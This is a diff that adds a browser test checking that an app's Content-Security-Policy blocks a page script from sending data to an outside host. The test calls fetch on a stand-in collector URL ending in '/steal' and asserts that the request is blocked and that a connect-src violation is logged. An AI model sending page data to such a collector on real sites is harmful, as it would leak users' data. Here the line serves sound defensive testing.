@@ -164,3 +164,28 @@ describe('hostile pages in the web view do not reach the app', () => {
     });
   }
 });
+
+describe('the browser build’s Content-Security-Policy', () => {
+  it('keeps a script of the app’s page from sending to a host the app does not use', async () => {
+    const context = await browser.newContext(phone);
+    try {
+      const page = await context.newPage();
+      await page.goto(new URL('/', baseUrl).href);
+      const sent = await page.evaluate(() =>
+        fetch('https://collector.example/steal').then(
+          () => 'sent',
+          (error) => error.name,
+        ),
+      );
+      assert.equal(sent, 'TypeError');
+      await page.waitForTimeout(200);
+      const violations = browser.takeViolations();
+      assert.deepEqual(
+        violations.map(({ directive, blocked }) => [directive, blocked]),
+        [['connect-src', 'https://collector.example/steal']],
+      );
+    } finally {
+      await context.close();
+    }
+  });
+});
